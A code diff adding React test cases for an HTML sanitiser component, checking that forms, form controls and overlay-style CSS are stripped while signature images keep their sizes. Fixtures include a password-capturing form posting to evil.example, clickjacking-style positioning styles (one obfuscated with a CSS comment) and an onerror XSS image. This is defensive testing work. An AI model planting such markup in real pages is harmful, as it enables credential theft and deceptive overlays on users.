@@ -78,6 +78,54 @@ describe('HtmlComponent', () => {
     expect(screen.getByAltText('firma')).toHaveAttribute('src', 'data:image/png;base64,iVBORw0KGgo=');
   });
 
+  it('removes forms and form controls, keeping the text around them', () => {
+    render(
+      <HtmlComponent
+        html={`<p>Antes</p><form action="https://evil.example/steal" method="post"><label>Clave <input name="password" autofocus></label>
+          <select><option>a</option></select><textarea>t</textarea><button formaction="https://evil.example">Enviar</button>
+          <fieldset><legend>Grupo</legend></fieldset></form><p form="x">Después</p>`}
+      />,
+    );
+    const view = screen.getByTestId('html-component');
+    expect(
+      view.querySelectorAll('form, input, button, select, option, textarea, fieldset, legend'),
+    ).toHaveLength(0);
+    expect(view).toHaveTextContent('Antes');
+    expect(view).toHaveTextContent('Después');
+    expect(view.querySelector('[form], [action], [formaction], [autofocus]')).toBeNull();
+  });
+
+  it.each([
+    [
+      'position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999',
+      'width: 100%;height: 100%',
+    ],
+    ['position:absolute;inset:0', ''],
+    ['POSITION: STICKY; color: red', 'color: red'],
+    ['-webkit-transform: translateY(-200px); transform: translate(0, -80px); color: blue', 'color: blue'],
+    ['margin-top: -300px; margin-left: 8px', 'margin-left: 8px'],
+    ['float: right; clip-path: circle(50%); padding: 4px', 'padding: 4px'],
+    ['pos/**/ition: fixed; color: red', 'color: red'],
+    ['color: red; background: url("a;b.png")', 'color: red;background: url("a;b.png")'],
+  ])('a style that places content over the app loses those declarations: %s', (style, kept) => {
+    render(<HtmlComponent html={`<div style='${style}'>capa</div>`} />);
+    const layer = screen.getByText('capa');
+    expect(layer.getAttribute('style') ?? '').toBe(kept);
+  });
+
+  it("keeps the signed document's own sizes of its signature", () => {
+    render(
+      <HtmlComponent
+        html={
+          '<p>Firma:</p><img alt="firma" src="data:image/png;base64,iVBORw0KGgo=" style="width:325px;height:100px">'
+        }
+      />,
+    );
+    const signature = screen.getByAltText('firma');
+    expect(signature.getAttribute('style')).toBe('width:325px;height:100px');
+    expect(signature).toHaveAttribute('src', 'data:image/png;base64,iVBORw0KGgo=');
+  });
+
   it('sanitises each new text it is given', () => {
     const { rerender } = render(<HtmlComponent html="<p>primera</p>" />);
     rerender(<HtmlComponent html={'<p>segunda</p><img src=x onerror="alert(1)">'} />);
